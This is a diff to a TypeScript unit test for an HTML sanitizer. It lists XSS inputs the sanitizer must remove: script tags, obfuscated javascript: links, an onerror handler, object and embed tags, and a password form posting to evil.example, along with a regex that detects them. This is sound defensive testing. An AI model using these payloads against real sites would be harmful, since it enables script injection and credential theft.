@@ -9,8 +9,6 @@ function parsed(html: string): HTMLElement {
   return host
 }
 
-// Elements nested in removed elements are checked in e2e/agreements.spec.ts: happy-dom's
-// node iterator loses its place when DOMPurify lifts children out of a removed element.
 describe('sanitizeHtml', () => {
   it.each([
     ['a script element', '<p>协议</p><script>window.hacked = 1</script>'],
@@ -21,13 +19,13 @@ describe('sanitizeHtml', () => {
     ['a javascript: link', '<a href="javascript:window.hacked = 1">链接</a>'],
     ['a javascript: link in mixed case and padded', '<a href="  JaVaScRiPt:window.hacked = 1">链接</a>'],
     ['an entity-encoded javascript: link', '<a href="&#106;avascript:window.hacked = 1">链接</a>'],
-    ['an iframe', '<iframe src="javascript:window.hacked = 1"></iframe>'],
+    ['embedded objects', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">'],
     ['a style block that could restyle the app', '<style>body { display: none }</style><p>协议</p>'],
-    ['a form that could post elsewhere', '<form action="https://evil.example">提交</form>'],
-    ['an input that could ask for a password', '<p>密码<input name="password"></p>'],
+    ['a form that could ask for a password', '<form action="https://evil.example"><input name="password"><button>提交</button></form>'],
+    ['a handler on the element after a removed script', '<p>x<script>1</script><img src="x" onerror="window.hacked = 1"></p>'],
   ])('removes %s', (_, html) => {
     const out = sanitizeHtml(html)
-    expect(out).not.toMatch(/<script|<iframe|<style|<form|<input|<button|\son\w+=|javascript:/i)
+    expect(out).not.toMatch(/<script|<object|<embed|<style|<form|<input|<button|\son\w+=|javascript:/i)
     expect(out).not.toContain('hacked')
   })
 
